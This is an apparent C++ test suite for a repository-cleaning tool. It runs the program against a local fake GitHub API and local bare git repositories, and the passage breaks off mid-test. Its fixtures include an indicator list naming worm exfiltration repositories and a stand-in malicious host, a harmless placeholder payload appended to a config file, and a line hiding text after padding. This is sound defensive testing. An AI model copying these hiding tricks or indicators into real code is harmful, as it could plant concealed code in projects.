// github-clean end to end: the built program against a GitHub API stand-in on 127.0.0.1 whose
// clone URLs lead to local bare repositories, so clones and pushes are real. Also the output
// functions on made-up results.
#include "cli/github_clean.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <stdlib.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <cerrno>
#include <chrono>
#include <condition_variable>
#include <cstdio>
#include <functional>
#include <map>
#include <mutex>
#include <optional>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "base/exec.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "cli/ghclean_output.h"
#include "github/api_server.h"
#include "support/cli_run.h"
#include "support/dated.h"

namespace rookhollow::testing {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Not;
namespace fs = base::fs;
namespace strs = base::strings;
using Json = base::json::Json;
using github::testing::ApiServer;
// Dated today, as the loader and the vetting take it.
const std::string kStoredVersion = rookhollow::testing::TodayVersion(900);

// The test server accepts exactly this bearer value on /user, and no_token_in searches the output
// for it. Keep it unlike any normal output text, or those searches would fail for the wrong
// reason.
constexpr std::string_view kToken = "ghp_TestToken1234567890";
// Ends in a newline so that a payload appended to it starts on a line of its own. After a fix the
// tests compare the pushed file with this text byte for byte, so stripping must leave that newline
// in place.
constexpr std::string_view kGood = "module.exports = {a: 1};\n";
// SIGALPHA is what makes this a payload: test_iocs gives that word both as a literal signature and
// as the pattern for history, so the same line is found in files and in commits.
constexpr std::string_view kPayload = "global.x=1;SIGALPHA(atob('aGk='));\n";

// A HIGH finding the protector does not act on: a config line hiding code after padding.
std::string hidden_after_padding() {
  // The second line has 359 characters, then 40 spaces, so "yy" starts at column 400. Changing
  // either count may move the text out of what the scanner treats as hidden, and the manual branch
  // of site() would no longer need review.
  return "ok\n" + std::string(359, 'x') + std::string(40, ' ') + "yy\n";
}

// The indicators every run loads from its data folder. Fixtures depend on them: kPayload on
// SIGALPHA, the shai-hulud repositories on the name pattern, next.config.js on being a listed
// config file, and the loader in the kit repository on the malicious host. Change an entry
// together with the fixtures that use it.
std::string test_iocs() {
  Json j = {
      {"version", kStoredVersion},
      {"literal_signatures", {"SIGALPHA"}},
      {"marker_regexes", {"polin[a-z]+rider"}},
      {"config_files", {"next.config.js"}},
      {"history_payload_regex", "SIGALPHA"},
      {"exfil_repo_names", {"shai-hulud*"}},
      {"malicious_hosts", {"c2.example.test"}},
  };
  return base::json::Dump(j);
}

// One repository as the test server describes it. The defaults are a public, active repository
// that is no fork and can be pushed to, so most tests give just owner, name and clone URL. The URL
// is separate from the names, which lets a test point a repository at a real bare remote, a path
// that does not exist, or the route that hangs.
struct FakeRepo {
  std::string owner;
  std::string name;
  std::string clone_url;
  bool priv = false;
  bool fork = false;
  bool archived = false;
  bool push = true;
  std::string full() const { return owner + "/" + name; }
};

// Both the listing and the single-repository route build their answers here, so the two cannot
// disagree about a repository. The default branch is fixed to main, which is why remotes made for
// these tests need a main branch. Only the push permission varies; admin is always false.
Json api_repo(const FakeRepo& r) {
  return Json{{"full_name", r.full()},
              {"name", r.name},
              {"owner", {{"login", r.owner}}},
              {"default_branch", "main"},
              {"clone_url", r.clone_url},
              {"html_url", "https://github.example/" + r.full()},
              {"private", r.priv},
              {"fork", r.fork},
              {"archived", r.archived},
              {"permissions", {{"push", r.push}, {"admin", false}}}};
}

// A run of the program with its standard input on a pseudo-terminal (so that it asks
// questions), or one that gets SIGINT once its output shows `interrupt_on`.
struct Special {
  // Each member has an initializer, so a caller can name just the fields it needs in a designated
  // initializer.
  std::vector<std::string> args{};
  std::map<std::string, std::string> env{};
  std::string input{};
  bool pty = false;
  // Looked for in standard output only, not in standard error; empty means that no SIGINT is sent.
  std::string interrupt_on{};
  // Called on a thread of its own with the program's process id while it runs.
  std::function<void(int pid)> while_running{};
};

// Starts the program in a child process, feeds it the input, and collects both output streams
// through poll until they close. The whole input is written before any output is read, so it must
// stay small enough for the pipe or terminal buffer; a larger one could block both sides.
CliResult run_special(const Special& s) {
  std::vector<std::string> env_strings;
  for (const auto& [k, v] : s.env) env_strings.push_back(k + "=" + v);
  // The close-on-exec flag keeps the original pipe ends out of the started program. The copies
  // dup2 makes at 0, 1 and 2 do not carry the flag, so those are the ones it keeps. The input pipe
  // stays at -1 when a terminal is used instead.
  int out_pipe[2], err_pipe[2], in_pipe[2] = {-1, -1};
  EXPECT_EQ(::pipe2(out_pipe, O_CLOEXEC), 0);
  EXPECT_EQ(::pipe2(err_pipe, O_CLOEXEC), 0);
  int master = -1;
  std::string slave;
  if (s.pty) {
    // O_NOCTTY keeps this terminal from becoming the controlling terminal of the test process.
    // Interrupts in these tests are sent with kill to the program's process id, not typed at the
    // terminal.
    master = ::posix_openpt(O_RDWR | O_NOCTTY | O_CLOEXEC);
    EXPECT_GE(master, 0);
    EXPECT_EQ(::grantpt(master), 0);
    EXPECT_EQ(::unlockpt(master), 0);
    // ptsname returns a pointer to storage that a later call may overwrite, so the name is copied
    // into a string, and that happens before the fork.
    slave = ::ptsname(master);
  } else {
    EXPECT_EQ(::pipe2(in_pipe, O_CLOEXEC), 0);
  }
  // Built before the fork. The test process may have other threads, and a child forked from such a
  // process can use only async-signal-safe functions until it calls exec, which rules out
  // allocating memory for arguments and environment there.
  ProgramExec program(s.args, std::move(env_strings));
  pid_t pid = ::fork();
  if (pid == 0) {
    // The terminal's slave side is opened in the child for standard input alone. Output still goes
    // to the two pipes, so a test sees a program that can ask questions while its standard output
    // and standard error stay separate.
    int in = s.pty ? ::open(slave.c_str(), O_RDWR | O_NOCTTY) : in_pipe[0];
    ::dup2(in, 0);
    ::dup2(out_pipe[1], 1);
    ::dup2(err_pipe[1], 2);
    program.Exec();
  }
  ::close(out_pipe[1]);
  ::close(err_pipe[1]);
  // On the terminal the input waits in its buffer until the program reads a line, and the master
  // stays open, since closing it would hang up the terminal. On the pipe the write end is closed
  // after the input, so the program reads end of file once it has taken everything.
  if (s.pty) {
    (void)!::write(master, s.input.data(), s.input.size());
  } else {
    ::close(in_pipe[0]);
    (void)!::write(in_pipe[1], s.input.data(), s.input.size());
    ::close(in_pipe[1]);
  }
  // Started after the fork because the callback needs the process id. It runs beside the poll
  // loop, so a callback that waits for some event does not stop the output from being drained.
  std::thread beside;
  if (s.while_running) beside = std::thread(s.while_running, static_cast<int>(pid));
  CliResult r;
  bool sent = false;
  // The third slot drains what the terminal echoes back, which is thrown away. Without a terminal
  // master is -1, and poll ignores negative descriptors. The loop ends on the first two slots
  // alone, because the terminal may stay open longer than the output.
  pollfd fds[3] = {{out_pipe[0], POLLIN, 0}, {err_pipe[0], POLLIN, 0}, {master, POLLIN, 0}};
  char buf[65536];
  while (fds[0].fd >= 0 || fds[1].fd >= 0) {
    // A silent program is waited for; once it has ended, silence ends the read.
    const int ready = ::poll(fds, 3, 120000);
    if (ready < 0 && errno == EINTR) continue;
    // A child of the program that outlives it can hold a pipe's write end open, and then end of
    // file does not come. After 120 seconds without output the loop gives up if the program itself
    // has ended; if it is still running, the loop polls again.
    if (ready < 0 || (ready == 0 && Ended(pid))) break;
    for (int i = 0; i < 3; ++i) {
      // A closed pipe may report POLLHUP without POLLIN. It still has to be read, because the read
      // returning 0 is what retires the descriptor; skipping it would make poll return at once
      // again and again.
      if (fds[i].fd < 0 || !(fds[i].revents & (POLLIN | POLLHUP | POLLERR))) continue;
      ssize_t n = ::read(fds[i].fd, buf, sizeof buf);
      // End of file and read errors are treated alike, since on Linux reading a master whose slave
      // side is closed fails with EIO. Setting the slot to -1 makes poll skip it. The master is
      // not closed here because that happens after the loop.
      if (n <= 0) {
        if (i < 2) ::close(fds[i].fd);
        fds[i].fd = -1;
        continue;
      }
      if (i < 2) (i == 0 ? r.out : r.err).append(buf, static_cast<size_t>(n));
    }
    // The search runs over all output gathered so far, as the awaited text may be split between
    // two reads. The sent flag keeps it to one signal even though the text stays in the buffer.
    if (!sent && !s.interrupt_on.empty() && r.out.find(s.interrupt_on) != std::string::npos) {
      ::kill(pid, SIGINT);
      sent = true;
    }
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  // The join comes before the return, so a callback may refer to the caller's local variables, and
  // what it wrote can be read once this function is back.
  if (beside.joinable()) beside.join();
  if (master >= 0) ::close(master);
  // A program ended by a signal gets 128 plus the signal number, as shells report it: SIGKILL,
  // number 9, gives 137. A test that expects 1 or 2 therefore fails when the program was killed
  // rather than having exited on its own.
  r.code = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
  return r;
}

// Gives each test its own home, data folder, remotes and API server. A test first describes
// repositories with remote, site or clean_repo, then publishes them with list, and then runs the
// program through clean, special or RunCli. The program sees the fixture through --api and the
// environment from env. Afterwards tests look at the output, the result file, the bare remotes and
// the requests the server recorded.
class GithubCleanTest : public ::testing::Test {
 protected:
  void SetUp() override {
    home_ = tmp_.path() + "/home";
    data_ = tmp_.path() + "/data";
    bin_ = tmp_.path() + "/bin";
    remotes_ = tmp_.path() + "/remotes";
    temp_ = tmp_.path() + "/tmp";
    for (const auto& d : {home_, data_, bin_, remotes_, temp_}) ASSERT_TRUE(fs::MkdirAll(d));
    // Supplies the identity git needs to commit, for the test's own commits and for git run by the
    // program, since both get this HOME. Without a name and an email address git may refuse to
    // commit.
    ASSERT_TRUE(fs::WriteFile(home_ + "/.gitconfig",
                              "[user]\n\tname = Tester\n\temail = tester@example.test\n"
                              "[init]\n\tdefaultBranch = main\n"));
    // The data folder reaches the program as ROOKHOLLOW_HOME. The journal and the remembered
    // progress are read back from the same folder later.
    ASSERT_TRUE(fs::WriteFile(data_ + "/iocs.json", test_iocs()));
    // Stand-ins for the gh and ssh clients: gh logs its arguments and prints STUB_GH_TOKEN for
    // `gh auth token` of the host STUB_GH_HOST (github.com unless set), which is also its
    // default host when no --hostname is given.
    const std::string gh = "#!/bin/sh\necho \"$*\" >> \"" + tmp_.path() + "/gh.log\"\n" +
                           R"(host=github.com
[ "$3" = --hostname ] && host="$4"
if [ "$1 $2" = "auth token" ] && [ -n "$STUB_GH_TOKEN" ] &&
   [ "$host" = "${STUB_GH_HOST:-github.com}" ]; then
  echo "$STUB_GH_TOKEN"; exit 0
fi
exit 1
)";
    // The script takes its host from the fourth argument when the third is --hostname, so "auth
    // token --hostname H" yields the token only if H equals STUB_GH_HOST. Each call appends a line
    // to gh.log, which lets a test check how often and with what arguments it was called. bin_
    // comes first in PATH, so an installed gh is not reached.
    ASSERT_TRUE(fs::WriteFile(bin_ + "/gh", gh, 0755));
    // Exit status 255 is what ssh gives for its own errors, so a git command that tries an ssh URL
    // fails at once instead of reaching for the network.
    ASSERT_TRUE(
        fs::WriteFile(bin_ + "/ssh", "#!/bin/sh\necho 'ssh: not here' >&2\nexit 255\n", 0755));
    // Changes the environment of the test process itself, because the fixture's git helper sets
    // none for its commands. The program gets its values separately, through env.
    set_env("HOME", home_);
    set_env("GIT_CONFIG_NOSYSTEM", "1");

    // Compares the whole header, so a token that is wrong, untrimmed or missing gets 401. The
    // login alice matters beyond the greeting: the dry-run test expects the warning about a
    // suspicious repository name for one owned by alice and not for one owned by org.
    srv_.On("/user", [](const httplib::Request& rq) {
      if (rq.get_header_value("Authorization") != "Bearer " + std::string(kToken)) {
        return ApiServer::Answer{401, R"({"message":"Bad credentials"})", {}};
      }
      return ApiServer::Answer{200, R"({"login":"alice","id":1})", {}};
    });
    // Runs on a server thread and reads listed_ at the time of the request, so a later call of
    // list changes what the next run sees. The first half is rounded up: six repositories give
    // pages of three and three, while a single one gives half = 1 and an empty second page.
    srv_.On("/user/repos", [this](const httplib::Request& rq) {
      std::lock_guard lock(mu_);
      // Two pages: the first half, then the rest.
      const size_t half = (listed_.size() + 1) / 2;
      const bool second = rq.has_param("page") && rq.get_param_value("page") == "2";
      Json page = Json::array();
      for (size_t i = second ? half : 0; i < (second ? listed_.size() : half); ++i) {
        page.push_back(api_repo(listed_[i]));
      }
      ApiServer::Answer a{200, base::json::Dump(page), {}};
      // Only the first page carries a Link header. Its "next" entry is the one way to learn of the
      // second page, and its absence from the second answer ends the paging. A client that ignored
      // it would miss half of the repositories.
      if (!second) {
        a.headers.emplace_back("Link", "<" + srv_.Base() + "/user/repos?page=2>; rel=\"next\", <" +
                                           srv_.Base() + "/user/repos?page=2>; rel=\"last\"");
      }
      return a;
    });
  }
  // A handler still waiting in slow_url is let go first, so it does not sit out its 30 seconds
  // while the server shuts down. The environment is restored newest first: if a test set the same
  // variable twice, the oldest saved value is written last and wins.
  void TearDown() override {
    release_slow();
    for (auto it = saved_.rbegin(); it != saved_.rend(); ++it) {
      if (it->second) {
        ::setenv(it->first.c_str(), it->second->c_str(), 1);
      } else {
        ::unsetenv(it->first.c_str());
      }
    }
  }

  void set_env(const std::string& k, const std::string& v) {
    // The old value is copied into a string before setenv runs, because the pointer from getenv
    // may stop being valid once the variable is changed. A variable that was unset is saved as
    // nullopt, so that TearDown removes it again instead of leaving it empty.
    const char* old = std::getenv(k.c_str());
    saved_.emplace_back(k, old ? std::optional<std::string>(old) : std::nullopt);
    ::setenv(k.c_str(), v.c_str(), 1);
  }

  // Returns the output untrimmed, because some callers compare file contents to the last newline;
  // callers that want a hash or a count trim it themselves. A failing command marks the test as
  // failed but does not stop it.
  std::string git(const std::string& dir, std::vector<std::string> args) {
    base::exec::Command c;
    c.name = "git";
    c.args = std::move(args);
    c.dir = dir;
    c.timeout = std::chrono::seconds(60);
    auto out = base::exec::Run(c);
    EXPECT_TRUE(out.ok()) << strs::Join(c.args, " ") << ": " << out.err;
    return out.out;
  }

  // A bare remote "<name>.git" with the branches given (branch -> files), each made from main.
  std::string remote(
      const std::string& name,
      const std::vector<std::pair<std::string, std::map<std::string, std::string>>>& branches) {
    // Work happens in a separate source folder and is pushed to the bare repository. The source
    // folder stays there after the call, so a test can add further commits to it, as the one with
    // the deeply nested payload does.
    const std::string bare = remotes_ + "/" + name + ".git";
    const std::string src = tmp_.path() + "/src/" + name;
    EXPECT_TRUE(fs::MkdirAll(src));
    git(remotes_, {"init", "--quiet", "--bare", bare});
    git(src, {"init", "--quiet"});
    git(src, {"remote", "add", "origin", bare});
    // main has to be the first entry, since the other branches are created from it. Each entry
    // must change at least one file compared with main, because git refuses an empty commit and
    // the helper would report that as a failure.
    for (const auto& [branch, files] : branches) {
      if (branch == "main") {
        git(src, {"checkout", "--quiet", "-B", "main"});
      } else {
        // Starting from main gives the branch main's files and history. The infected branch of
        // site() thus has two commits, and a pushed fix makes three, which is the count the apply
        // test checks.
        git(src, {"checkout", "--quiet", "-B", branch, "main"});
      }
      for (const auto& [path, content] : files) {
        EXPECT_TRUE(fs::WriteFile(src + "/" + path, content, 0644));
      }
      git(src, {"add", "-A"});
      git(src, {"commit", "--quiet", "-m", "update " + branch});
      git(src, {"push", "--quiet", "--force", "origin", branch});
    }
    return "file://" + bare;
  }
  std::string bare(const std::string& name) { return remotes_ + "/" + name + ".git"; }

  // alice/site: main clean, infected (a strippable payload), manual (a HIGH finding only).
  FakeRepo site() {
    return {"alice", "site",
            remote("site",
                   {{"main", {{"next.config.js", std::string(kGood)}}},
                    {"infected", {{"next.config.js", std::string(kGood) + std::string(kPayload)}}},
                    {"manual", {{"next.config.js", hidden_after_padding()}}}})};
  }
  // The remote's name joins owner and name, so alice/tool and org/tool would get separate bare
  // repositories. Tests that need the folder have to use the joined form, as in
  // bare("alice-bomb").
  FakeRepo clean_repo(const std::string& owner, const std::string& name) {
    return {owner, name, remote(owner + "-" + name, {{"main", {{"README.md", "hello\n"}}}})};
  }

  // Sets the listing and also gives each repository its own route, which is the one a run with
  // --repo asks. A repository that is never passed here has no route, and the server answers 404
  // for it; the test for a missing repository depends on that.
  void list(std::vector<FakeRepo> repos) {
    std::lock_guard lock(mu_);
    listed_ = repos;
    for (const auto& r : repos) serve_repo(r);
  }
  // The answer is turned into text now, so changing the FakeRepo afterwards has no effect on what
  // the server says. Set its flags before calling list.
  void serve_repo(const FakeRepo& r) {
    srv_.On("/repos/" + r.full(), ApiServer::Answer{200, base::json::Dump(api_repo(r)), {}});
  }

  // A clone URL whose first git request waits until the test ends (or 30 s).
  std::string slow_url() {
    // This path is the first thing git asks for when it clones over HTTP. The handler counts
    // itself and wakes waiting threads before it blocks, so a test can tell that git is really
    // inside the clone. The predicate covers wake-ups meant for others, and a release that came
    // earlier ends the wait at once.
    srv_.On("/slow.git/info/refs", [this](const httplib::Request&) {
      std::unique_lock lock(slow_mu_);
      ++slow_waiting_;
      slow_cv_.notify_all();
      slow_cv_.wait_for(lock, std::chrono::seconds(30), [this] { return slow_released_; });
      return ApiServer::Answer{404, "gone", {}};
    });
    return srv_.Base() + "/slow.git";
  }
  void release_slow() {
    {
      // The flag is set under the lock, so a handler that has just tested it cannot go to sleep
      // and miss the wake-up. Calling this twice does no harm, which matters because tests call it
      // themselves and TearDown calls it again.
      std::lock_guard lock(slow_mu_);
      slow_released_ = true;
    }
    slow_cv_.notify_all();
  }

  std::map<std::string, std::string> env(std::map<std::string, std::string> extra = {}) {
    // Leaves out every token variable, so each test decides where the token comes from. Entries in
    // extra replace the defaults, which is how a test swaps PATH for a folder without git. TMPDIR
    // points into the fixture, so temporary files go away with it, and UTC makes printed times
    // independent of the machine.
    std::map<std::string, std::string> e = {
        {"PATH", bin_ + ":/usr/bin:/bin"}, {"HOME", home_},
        {"ROOKHOLLOW_HOME", data_},        {"TMPDIR", temp_},
        {"GIT_CONFIG_NOSYSTEM", "1"},      {"TZ", "UTC"},
    };
    for (auto& [k, v] : extra) e[k] = v;
    return e;
  }
  // The host (with its port) of the API stand-in, as gh names it.
  std::string api_host() const { return "127.0.0.1:" + std::to_string(srv_.port()); }
  std::vector<std::string> cmd(std::vector<std::string> args) {
    // Without --api the program would use its default, the public GitHub API, so runs that may
    // reach the network should be built here or pass their own --api.
    std::vector<std::string> all = {"github-clean", "--api", srv_.Base()};
    all.insert(all.end(), args.begin(), args.end());
    return all;
  }
  // github-clean with the token in GITHUB_TOKEN.
  CliResult clean(std::vector<std::string> args, std::string stdin_text = {},
                  std::map<std::string, std::string> extra = {}, int64_t stack_size = 0) {
    // emplace leaves an existing entry alone, so a caller that passes its own GITHUB_TOKEN in
    // extra keeps it.
    extra.emplace("GITHUB_TOKEN", std::string(kToken));
    return RunCli(cmd(std::move(args)),
                  {.env = env(extra), .stdin_text = stdin_text, .stack_size = stack_size});
  }
  CliResult special(std::vector<std::string> args, std::string input, bool pty,
                    std::string interrupt_on = {}) {
    return run_special({.args = cmd(std::move(args)),
                        .env = env({{"GITHUB_TOKEN", std::string(kToken)}}),
                        .input = std::move(input),
                        .pty = pty,
                        .interrupt_on = std::move(interrupt_on)});
  }

  // Processes (not zombies) whose command line holds `text`, waiting up to 5 s for them to end.
  static std::vector<std::string> running_with(const std::string& text) {
    // Looks through /proc up to 250 times with 20 ms between tries, which gives the 5 seconds, and
    // returns as soon as nothing matches. The list is cleared on each try, so a result that is not
    // empty names processes that were still there at the last look.
    std::vector<std::string> found;
    for (int i = 0; i < 250; ++i) {
      found.clear();
      auto procs = fs::ReadDir("/proc");
      if (!procs) break;
      for (const auto& e : *procs) {
        // Process folders have names made of digits alone; everything else in /proc is skipped.
        if (e.name.find_first_not_of("0123456789") != std::string::npos) continue;
        auto cmdline = fs::ReadFile("/proc/" + e.name + "/cmdline");
        auto stat = fs::ReadFile("/proc/" + e.name + "/stat");
        // A process may end between the listing and these reads, and then it is simply skipped. In
        // stat the state letter follows the command name in parentheses, so ") Z" marks a zombie.
        // The arguments in cmdline are separated by NUL bytes, so the text searched for has to lie
        // within one argument, as a clone URL does.
        if (!cmdline || !stat || stat->find(") Z") != std::string::npos) continue;
        if (cmdline->find(text) != std::string::npos) found.push_back(e.name);
      }
      if (found.empty()) break;
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    return found;
  }

  // SIGTERM and SIGHUP during a clone stop the pass like Ctrl+C: the clone is killed (no git
  // left running with the token in its environment), the repository is reported interrupted
  // and not failed, and the summary and the result file still come.
  void stop_during_a_clone(int sig) {
    // The slow repository comes first, so the signal arrives while the second has not been
    // started. That makes the later checks meaningful: "[2/2]" must not appear, and the result
    // file holds a single entry.
    list({{"alice", "slow", slow_url()}, site()});
    const std::string json = tmp_.path() + "/stopped.json";
    // The signal comes once git is inside the clone, waiting for the answer.
    CliResult r = run_special({.args = cmd({"--ci", "--json", json}),
                               .env = env({{"GITHUB_TOKEN", std::string(kToken)}}),
                               .while_running = [&](int pid) {
                                 std::unique_lock lock(slow_mu_);
                                 // Waits for the handler's count rather than for output, since the
                                 // line "[1/2]" may be printed before git has connected. If git
                                 // does not ask within 30 seconds the signal is sent anyway, and
                                 // the checks below show the problem.
                                 slow_cv_.wait_for(lock, std::chrono::seconds(30),
                                                   [this] { return slow_waiting_ > 0; });
                                 ::kill(pid, sig);
                               }});
    // This has to come before the release. Once the server answers, git ends by itself, and
    // finding no process would no longer prove that the program killed it.
    EXPECT_THAT(running_with(srv_.Base() + "/slow.git"), ::testing::IsEmpty());
    release_slow();
    EXPECT_EQ(r.code, 1) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr("\n  [1/2] alice/slow\n  ! interrupted\n"));
    EXPECT_THAT(r.out, HasSubstr("  ! Interrupted. Progress is saved: run the same command again "
                                 "to continue where it stopped.\n"));
    EXPECT_THAT(r.out, HasSubstr("  Interrupted:             1 (checked again next run)\n"));
    EXPECT_THAT(r.out, Not(HasSubstr("Failed:")));
    EXPECT_THAT(r.out, Not(HasSubstr("timed out after")));
    EXPECT_THAT(r.out, Not(HasSubstr("[2/2]")));
    auto doc = base::json::Parse(fs::ReadFile(json).value_or(""));
    ASSERT_TRUE(doc) << r.out;
    ASSERT_EQ((*doc)["results"].size(), 1u);
    // The interrupted state has a field of its own beside the error text, so a reader of the file
    // can tell a stopped repository from a failed one without comparing strings.
    EXPECT_EQ((*doc)["results"][0]["error"], "interrupted");
    EXPECT_EQ((*doc)["results"][0]["interrupted"], true);
  }

  static void no_token_in(const CliResult& r) {
    EXPECT_THAT(r.out, Not(HasSubstr(std::string(kToken))));
    EXPECT_THAT(r.err, Not(HasSubstr(std::string(kToken))));
  }

  fs::TempDir tmp_{"rh-ghclean-cli-"};
  std::string home_, data_, bin_, remotes_, temp_;
  ApiServer srv_;
  // Guards listed_, which the test thread writes and the server's handler threads read.
  std::mutex mu_;
  std::vector<FakeRepo> listed_;
  // Guards slow_released_ and slow_waiting_. Neither is reset during a test, so after one release
  // the slow route answers at once and the count stays above zero.
  std::mutex slow_mu_;
  std::condition_variable slow_cv_;
  bool slow_released_ = false;
  int slow_waiting_ = 0;
  // Old values in the order they were replaced; nullopt means that the variable was not set
  // before.
  std::vector<std::pair<std::string, std::optional<std::string>>> saved_;
};

// --- before the first pass --------------------------------------------------------------------

TEST_F(GithubCleanTest, ProgressNeedsNoGitNoTokenNoNetwork) {
  // PATH names an empty folder, so neither git nor gh can be found, and no token is given. Success
  // together with an empty request list shows that --progress works from the data folder alone.
  const std::string empty_bin = tmp_.path() + "/empty-bin";
  ASSERT_TRUE(fs::MkdirAll(empty_bin));
  CliResult r = RunCli({"github-clean", "--progress", "--ci"}, {.env = env({{"PATH", empty_bin}})});
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_THAT(r.out, HasSubstr("GITHUB CLEAN PROGRESS"));
  EXPECT_THAT(r.out, HasSubstr("  Nothing is remembered yet. A run records every branch it "
                               "finishes.\n"));
  EXPECT_THAT(r.out, Not(HasSubstr("kept on disk")));
  EXPECT_TRUE(srv_.Requests().empty());
}

TEST_F(GithubCleanTest, EnvironmentAndTokenFailures) {
  // No git on the search path.
  CliResult nogit = RunCli(cmd({"--ci"}), {.env = env({{"PATH", bin_}, {"GITHUB_TOKEN", "x"}})});
  // In these tests exit code 2 means the run ended before a pass over repositories, 1 means a pass
  // that leaves something to look at, and 0 means that nothing is left. Here PATH holds just bin_,
  // which has gh and ssh but no git.
  EXPECT_EQ(nogit.code, 2);
  EXPECT_THAT(nogit.err, HasSubstr("  x git is not installed or not on PATH\n"));

  // --token-stdin with empty input: the no-token lines.
  CliResult none = RunCli(cmd({"--ci", "--token-stdin"}), {.env = env()});
  EXPECT_EQ(none.code, 2);
  EXPECT_EQ(none.err,
            "  x No token. Pass --token, set GITHUB_TOKEN, pipe it with --token-stdin, or log in "
            "with `gh auth login`.\n");
  EXPECT_THAT(none.out, HasSubstr("  i Fine-grained token: Repository permissions > Contents: "
                                  "Read and write, on the repos to clean.\n"
                                  "  i Classic token: scope `repo`.\n"));
  // Covers both runs above: neither a missing git nor a missing token led to a request.
  EXPECT_TRUE(srv_.Requests().empty());

  // A rejected token.
  CliResult bad = RunCli(cmd({"--ci", "--token", "wrong-token-value"}), {.env = env()});
  EXPECT_EQ(bad.code, 2);
  EXPECT_THAT(bad.out, HasSubstr("visible to other local users"));
  // The token was typed on the command line, hence the note about other local users, but neither
  // stream may repeat its value.
  EXPECT_THAT(bad.err, HasSubstr("  x GitHub rejected the token (401). Check that it is valid "
                                 "and not expired\n"));
  EXPECT_THAT(bad.out + bad.err, Not(HasSubstr("wrong-token-value")));

  // --token wins over --token-stdin and the environment; the token itself is never printed.
  list({clean_repo("alice", "one")});
  CliResult typed = RunCli(cmd({"--ci", "--list", "--token", std::string(kToken), "--token-stdin"}),
                           {.env = env({{"GITHUB_TOKEN", "other"}}), .stdin_text = "piped\n"});
  // Only the value given with --token is accepted by the server; "piped" and "other" would be
  // answered with 401. Exit code 0 therefore proves which of the three sources was used.
  EXPECT_EQ(typed.code, 0) << typed.out;
  EXPECT_THAT(typed.out, HasSubstr("  i Authenticated as alice\n"));
  EXPECT_THAT(typed.out, Not(HasSubstr("Using")));
  no_token_in(typed);

  // --token-stdin trims the line.
  CliResult piped = RunCli(cmd({"--ci", "--list", "--token-stdin"}),
                           {.env = env(), .stdin_text = "  " + std::string(kToken) + "  \nrest"});
  // The input has blanks around the token and a second line. Because the server compares the whole
  // header, success shows that the blanks were cut off and that "rest" was not made part of the
  // token.
  EXPECT_EQ(piped.code, 0) << piped.out;
  no_token_in(piped);

  // The sources of FindToken are named.
  CliResult gh_env =
      RunCli(cmd({"--ci", "--list"}), {.env = env({{"GH_TOKEN", std::string(kToken)}})});
  EXPECT_THAT(gh_env.out, HasSubstr("  i Using token from $GH_TOKEN\n"));
  CliResult gh_cli =
      RunCli(cmd({"--ci", "--list"}),
             {.env = env({{"STUB_GH_TOKEN", std::string(kToken)}, {"STUB_GH_HOST", api_host()}})});
  // The gh script hands out the token only because STUB_GH_HOST equals the host and port of the
  // --api address; the next test covers the opposite case.
  EXPECT_EQ(gh_cli.code, 0) << gh_cli.out;
  EXPECT_THAT(gh_cli.out, HasSubstr("  i Using the token from `gh auth token`\n"));
  no_token_in(gh_cli);
}

// gh is asked for the token of the --api host: github.com's token never goes to another API.
TEST_F(GithubCleanTest, GhTokenOfTheAPIHostOnly) {
  // STUB_GH_HOST is left unset, so the gh script has a token for github.com and nothing for the
  // test server's host. A run that asked without --hostname would receive that token and send it
  // to the wrong API.
  list({clean_repo("alice", "one")});
  CliResult r =
      RunCli(cmd({"--ci", "--list"}), {.env = env({{"STUB_GH_TOKEN", std::string(kToken)}})});
  EXPECT_EQ(r.code, 2) << r.out;
  EXPECT_THAT(r.err, HasSubstr("  x No token. "));
  for (const auto& rq : srv_.Requests()) EXPECT_FALSE(rq.Has("Authorization")) << rq.path;
  EXPECT_TRUE(srv_.Requests().empty());
  // The log is compared as a whole, so it also shows that gh was called just once and that no
  // second call without a host followed the failed one.
  EXPECT_EQ(fs::ReadFile(tmp_.path() + "/gh.log").value_or(""),
            "auth token --hostname " + api_host() + "\n");
}

TEST_F(GithubCleanTest, TokenGoesOnlyToSecureAPIBases) {
  // The name ends in .invalid, which is reserved and does not resolve, so nothing could be reached
  // even if the check were missing. The refusal must come from looking at the address: plain http
  // is accepted for loopback only.
  CliResult r = RunCli({"github-clean", "--ci", "--api", "http://example.invalid:1"},
                       {.env = env({{"GITHUB_TOKEN", std::string(kToken)}})});
  EXPECT_EQ(r.code, 2);
  EXPECT_THAT(r.err, HasSubstr("  x --api must be an https URL, or plain http on a loopback "
                               "address"));
  no_token_in(r);
}

TEST_F(GithubCleanTest, ListingPagesFiltersAndTags) {
  FakeRepo priv = clean_repo("alice", "private-one");
  priv.priv = true;
  FakeRepo fork = clean_repo("alice", "forked");
  fork.fork = true;
  FakeRepo arch = clean_repo("org", "old");
  arch.archived = true;
  FakeRepo ro = clean_repo("bob", "readonly");
  ro.push = false;
  // Six entries make two pages of three, so the rows expected below come from both: alice/a and
  // the private one from the first page, org/tool from the second.
  list({clean_repo("alice", "a"), priv, fork, arch, clean_repo("org", "tool"), ro});

  CliResult r = clean({"--ci", "--list", "--select"});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_THAT(r.out, HasSubstr("  i Using token from $GITHUB_TOKEN\n  i Authenticated as alice\n"));
  EXPECT_THAT(r.out, HasSubstr("REPOSITORIES"));
  // Numbers are given after filtering, so org/tool is 3 although it is fifth in the listing. The
  // name column is as wide as its longest entry, alice/private-one. With --list, --select asks
  // nothing, so no terminal is needed.
  EXPECT_THAT(r.out, HasSubstr("\n    1  alice/a            main       \n"
                               "    2  alice/private-one  main       private\n"
                               "    3  org/tool           main       \n"));
  EXPECT_THAT(r.out, Not(HasSubstr("hidden by filters")));
  EXPECT_THAT(r.out, Not(HasSubstr("bob/readonly")));

  CliResult all =
      clean({"--ci", "--list", "--include-forks", "--include-archived", "--owner", "ORG"});
  // The owner is matched without regard to case, as ORG finds org. With a shorter longest name the
